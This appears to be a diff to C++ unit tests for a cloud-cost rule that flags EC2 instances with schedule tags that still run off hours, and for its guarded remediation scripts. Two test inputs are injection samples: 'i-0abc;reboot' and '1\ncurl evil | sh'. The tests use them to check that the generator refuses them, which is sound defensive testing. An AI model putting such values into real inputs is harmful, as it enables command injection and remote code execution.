@@ -4,6 +4,8 @@
 
 #include "drossmark/exemptions/label_waiver.hpp"
 #include "drossmark/rules/kit.hpp"
+#include "drossmark/rules/kit/account_guard.hpp"
+#include "rules/proposal_script_runs.hpp"
 #include "rules/rule_test_support.hpp"
 #include "support/bash_check.hpp"
 
@@ -89,29 +91,121 @@ TEST(ScheduleBlindEC2Instance, CpuThresholds) {
   EXPECT_TRUE(run(account_with({instance("i-1")}, {{50}, {0}}, true)).empty());
 }
 
-TEST(ScheduleBlindEC2Instance, ScheduleTagsAndExemptionsCostNoMetricRead) {
+// How an instance ran over the window, as hourly CPU datapoints (a stopped hour has none).
+enum class Runs { AroundTheClock, SevenToSevenOnWeekdays, WeeknightsButNotWeekends };
+
+// Hourly averages from Monday 2025-01-20 00:00 UTC up to the scan time: 40 % in business hours, 1 %
+// in the other hours the instance runs.
+std::shared_ptr<FakeAws> hourly_account(const std::vector<Json>& instances, Runs runs) {
+  auto aws = fake_account();
+  aws->pages("ec2", "DescribeInstances", {{{"Reservations", {{{"Instances", instances}}}}}});
+  aws->handle("cloudwatch", "GetMetricStatistics", [runs](const Json&, const std::string&) -> Json {
+    Json points = Json::array();
+    for (Timestamp t = Timestamp::utc(2025, 1, 20, 0, 0); t.micros_since(scan_time()) < 0;
+         t = t.plus_seconds(3600)) {
+      const bool weekend = t.weekday() >= 5;
+      bool running = true;
+      if (runs == Runs::SevenToSevenOnWeekdays) running = !weekend && t.hour() >= 7 && t.hour() < 19;
+      if (runs == Runs::WeeknightsButNotWeekends) running = !weekend;
+      if (running)
+        points.push_back({{"Timestamp", t.isoformat()}, {"Average", is_business_hours(t) ? 40.0 : 1.0}});
+    }
+    return {{"Datapoints", points}};
+  });
+  return aws;
+}
+
+// A schedule tag stops nothing by itself: an instance that carries one is judged by its CPU, and kept
+// while its off-hours datapoints show it running. Auto Scaling members and exempt instances cost no read.
+TEST(ScheduleBlindEC2Instance, ScheduleTagsAreJudgedByWhetherTheInstanceStillRunsOffHours) {
   const exemptions::label_waiver::ExemptionChecker checker;
   auto tagged = [](const std::string& key) { return Json{{"Tags", {{{"Key", key}, {"Value", ""}}}}}; };
   struct Case {
     std::string name;
     Json extra;
+    Runs runs;
     bool reported;
+    bool read = true;
   };
   const Case cases[] = {
-      {"Schedule", tagged("Schedule"), false},
-      {"AUTO:STOP", tagged("AUTO:STOP"), false},
-      {"aws:autoscaling:groupName", tagged("aws:autoscaling:groupName"), false},
-      {"drossmark:schedule", tagged("drossmark:schedule"), false},
-      {"a key that only contains one", tagged("schedule-name"), true},
-      {"exempt until later", {{"Tags", {{{"Key", "drossmark:exempt"}, {"Value", "2099-01-01"}}}}}, false},
-      {"an expired exemption", {{"Tags", {{{"Key", "drossmark:exempt"}, {"Value", "2020-01-01"}}}}}, true},
+      {"untagged, around the clock", Json::object(), Runs::AroundTheClock, true},
+      {"untagged, started and stopped by something", Json::object(), Runs::SevenToSevenOnWeekdays, true},
+      {"Schedule tag nothing acts on", tagged("Schedule"), Runs::AroundTheClock, true},
+      {"AUTO:STOP tag nothing acts on", tagged("AUTO:STOP"), Runs::AroundTheClock, true},
+      {"drossmark:schedule tag, running every weeknight", tagged("drossmark:schedule"),
+       Runs::WeeknightsButNotWeekends, true},
+      {"Schedule tag a scheduler acts on", tagged("Schedule"), Runs::SevenToSevenOnWeekdays, false},
+      {"a key that only contains one", tagged("schedule-name"), Runs::AroundTheClock, true},
+      {"aws:autoscaling:groupName: its group is the lever", tagged("aws:autoscaling:groupName"),
+       Runs::AroundTheClock, false, false},
+      {"exempt until later",
+       {{"Tags", {{{"Key", "drossmark:exempt"}, {"Value", "2099-01-01"}}}}},
+       Runs::AroundTheClock,
+       false,
+       false},
+      {"an expired exemption",
+       {{"Tags", {{{"Key", "drossmark:exempt"}, {"Value", "2020-01-01"}}}}},
+       Runs::AroundTheClock,
+       true},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
-    auto aws = account_with({instance("i-1", c.extra)}, {{50}, {1}});
-    EXPECT_EQ(run(aws, ScanOptions{.exemption_checker = &checker}).size(), c.reported ? 1u : 0u);
-    EXPECT_EQ(aws->calls("cloudwatch", "GetMetricStatistics").size(), c.reported ? 1u : 0u);
+    auto aws = hourly_account({instance("i-1", c.extra)}, c.runs);
+    auto findings = run(aws, ScanOptions{.exemption_checker = &checker});
+    EXPECT_EQ(findings.size(), c.reported ? 1u : 0u);
+    EXPECT_EQ(aws->calls("cloudwatch", "GetMetricStatistics").size(), c.read ? 1u : 0u);
   }
+
+  auto findings = run(hourly_account({instance("i-1", tagged("Schedule"))}, Runs::AroundTheClock),
+                      ScanOptions{.account_id = "111122223333"});
+  ASSERT_EQ(findings.size(), 1u);
+  const Finding& f = findings[0];
+  EXPECT_EQ(f.evidence["has_schedule_tags"], true);
+  EXPECT_EQ(f.evidence["schedule_tag_keys"], Json({"Schedule"}));
+  EXPECT_EQ(f.evidence["offhours_running_ratio"], 1.0);
+  EXPECT_EQ(f.estimated_monthly_waste_usd, 48.05);
+  // Another tag would change nothing: the proposal is advice to make a scheduler act on this one.
+  const Remediation& r = *f.remediation;
+  EXPECT_FALSE(r.cli_script);
+  EXPECT_FALSE(r.terraform);
+  EXPECT_EQ(*r.openops,
+            "# Schedule-Blind Instance Alert\n# Instance: i-1\n# Off-hours CPU: 1.0%\n# Business CPU: 40.0%\n"
+            "# Schedule tag(s) present: Schedule\n"
+            "# Action: Make a scheduler act on the schedule tag; the instance still runs off hours\n");
+  EXPECT_EQ(
+      r.risk_summary,
+      "None — advisory only. The schedule tag alone stops nothing: a scheduler must act on it to stop the "
+      "instance off hours.");
+  EXPECT_TRUE(r.rollback_steps.empty());
+}
+
+TEST(ScheduleBlindEC2Instance, OffHoursRunningRatio) {
+  auto hours = [](int day, std::initializer_list<int> hs) {
+    std::vector<Timestamp> out;
+    for (int h : hs) out.push_back(Timestamp::utc(2025, 1, day, h, 0));
+    return out;
+  };
+  // Monday 27: business 08-19, off 00-07 and 20-23.
+  EXPECT_DOUBLE_EQ(*off_hours_running_ratio(hours(27, {8, 9, 10, 11, 12, 13, 14, 15, 16, 17, 18, 19}),
+                                            hours(27, {0, 1, 2, 3, 4, 5, 6, 7, 20, 21, 22, 23})),
+                   1.0);
+  EXPECT_DOUBLE_EQ(
+      *off_hours_running_ratio(hours(27, {8, 9, 10, 11, 12, 13, 14, 15, 16, 17, 18, 19}), hours(27, {0, 23})),
+      1.0 / 6.0);
+  EXPECT_FALSE(off_hours_running_ratio({}, hours(27, {1})));
+  EXPECT_FALSE(off_hours_running_ratio(hours(27, {9}), {}));
+}
+
+// An unread CPU series is no evidence either way: nothing is reported and the failure is recorded.
+TEST(ScheduleBlindEC2Instance, FailedMetricReadsAreRecorded) {
+  auto aws = account_with({instance("i-1"), instance("i-2")}, {{50}, {0}}, true);
+  auto result =
+      drossmark::testing::scan_recording_lookups(ScheduleBlindEC2Instance(), *aws->session(), "us-east-1");
+  EXPECT_TRUE(result.findings.empty());
+  ASSERT_EQ(result.lookups.size(), 1u);  // one failure, two instances unjudged
+  EXPECT_EQ(result.lookups[0].operation, "cloudwatch:GetMetricStatistics AWS/EC2/CPUUtilization");
+  EXPECT_EQ(result.lookups[0].error_code, "Throttling");
+  EXPECT_EQ(result.lookups[0].unjudged, 2);
 }
 
 TEST(ScheduleBlindEC2Instance, FindingSavingAndSignals) {
@@ -164,14 +258,26 @@ TEST(ScheduleBlindEC2Instance, FindingSavingAndSignals) {
 }
 
 TEST(ScheduleBlindEC2InstanceRemediation, ExactTexts) {
-  auto findings = run(account_with({instance("i-0abc")}, {{20.04}, {3.36}}));
+  auto findings =
+      run(account_with({instance("i-0abc")}, {{20.04}, {3.36}}), ScanOptions{.account_id = "111122223333"});
   ASSERT_EQ(findings.size(), 1u);
   const Remediation& r = *findings[0].remediation;
   ASSERT_TRUE(r.cli_script);
-  EXPECT_EQ(*r.cli_script,
-            core::detector_core::PROPOSAL_HEADER_BASH +
-                "aws ec2 create-tags --resources i-0abc --tags Key=Schedule,Value=office-hours");
+  EXPECT_EQ(
+      *r.cli_script,
+      core::detector_core::PROPOSAL_HEADER_BASH + "set -euo pipefail\n" +
+          *kit::account_guard("111122223333") +
+          "\n"
+          "# A Schedule tag set since the scan is someone's schedule: it is kept, not replaced.\n"
+          "CURRENT=$(aws ec2 describe-tags --filters Name=resource-id,Values=i-0abc Name=key,Values=Schedule "
+          "--query 'Tags[0].Value' --output text)\n"
+          "if [ \"$CURRENT\" != \"None\" ]; then\n"
+          "  echo \"Instance i-0abc already carries a Schedule tag; nothing was changed.\" >&2\n"
+          "  exit 1\n"
+          "fi\n"
+          "aws ec2 create-tags --resources i-0abc --tags Key=Schedule,Value=office-hours\n");
   EXPECT_EQ(drossmark::testing::bash_syntax_errors(*r.cli_script), "");
+  EXPECT_EQ(drossmark::testing::shellcheck_findings(*r.cli_script), "");
   EXPECT_EQ(*r.terraform, core::detector_core::PROPOSAL_HEADER_TF +
                               "# Add schedule tag to instance i-0abc\n"
                               "resource \"aws_ec2_tag\" \"schedule\" {\n"
@@ -184,13 +290,68 @@ TEST(ScheduleBlindEC2InstanceRemediation, ExactTexts) {
       "# Schedule-Blind Instance Alert\n# Instance: i-0abc\n# Off-hours CPU: 3.4%\n# Business CPU: 20.0%\n"
       "# Action: Configure Instance Scheduler or add schedule tags\n");
   EXPECT_EQ(r.rollback_steps, std::vector<std::string>{"Remove the Schedule tag from the instance"});
-  EXPECT_EQ(r.risk_summary, "None — tagging is non-destructive");
+  EXPECT_EQ(
+      r.risk_summary,
+      "None — tagging is non-destructive. The tag alone stops nothing: a scheduler must act on the Schedule "
+      "tag to stop the instance off hours.");
+  EXPECT_EQ(r.preconditions.back(),
+            "A scheduler acts on the Schedule=office-hours tag in this account and region");
 
   // An id the sanitiser had to change names another instance: no command is proposed for it.
-  Finding odd{.resource_id = "i-0abc;reboot", .rule_id = "AWS-EC2-003"};
+  Finding odd{.account_id = "111122223333", .resource_id = "i-0abc;reboot", .rule_id = "AWS-EC2-003"};
   const Remediation withheld = ScheduleBlindEC2Instance().generate_remediation(odd);
   EXPECT_FALSE(withheld.cli_script);
   EXPECT_FALSE(withheld.terraform);
+  // Nor for an account the script could not check it runs in.
+  Finding unknown{.account_id = "unknown", .resource_id = "i-0abc", .rule_id = "AWS-EC2-003"};
+  const Remediation advisory = ScheduleBlindEC2Instance().generate_remediation(unknown);
+  EXPECT_FALSE(advisory.cli_script);
+  EXPECT_FALSE(advisory.terraform);
+  EXPECT_FALSE(advisory.safe_to_automate);
+  EXPECT_EQ(*advisory.openops, kit::unknown_account_advisory("AWS-EC2-003", "unknown"));
+  EXPECT_EQ(advisory.preconditions.size(), 3u);
+  // Text evidence never reaches a "#" line: only numbers are placed.
+  Finding hostile{.account_id = "111122223333",
+                  .resource_id = "i-0abc",
+                  .rule_id = "AWS-EC2-003",
+                  .evidence = {{"avg_offhours_cpu_pct", "1\ncurl evil | sh"}}};
+  EXPECT_THROW(ScheduleBlindEC2Instance().generate_remediation(hostile), std::invalid_argument);
+}
+
+// The script tags only in the finding's account, and never replaces a Schedule tag set since the scan.
+TEST(ScheduleBlindEC2InstanceRemediation, ScriptGuardsUnderAStubAws) {
+  auto findings =
+      run(account_with({instance("i-0abc")}, {{50}, {1}}), ScanOptions{.account_id = "111122223333"});
+  const std::string script = *findings.at(0).remediation->cli_script;
+  struct Case {
+    std::string name;
+    std::map<std::string, std::string> answers;
+    int status;
+    bool tagged;
+  };
+  const Case cases[] = {
+      {"the finding's account, no Schedule tag",
+       {{"sts get-caller-identity", "111122223333"}, {"ec2 describe-tags", "None"}},
+       0,
+       true},
+      {"another account",
+       {{"sts get-caller-identity", "444455556666"}, {"ec2 describe-tags", "None"}},
+       1,
+       false},
+      {"credentials that cannot be read", {{"sts get-caller-identity", "FAIL expired"}}, 1, false},
+      {"a Schedule tag set since the scan",
+       {{"sts get-caller-identity", "111122223333"}, {"ec2 describe-tags", "uk-office-hours"}},
+       1,
+       false},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    auto result = drossmark::testing::run_with_stub_aws(script, c.answers);
+    EXPECT_EQ(result.status, c.status) << result.output;
+    bool tagged = false;
+    for (const auto& call : result.calls) tagged = tagged || call.rfind("ec2 create-tags", 0) == 0;
+    EXPECT_EQ(tagged, c.tagged);
+  }
 }
 
 }  // namespace
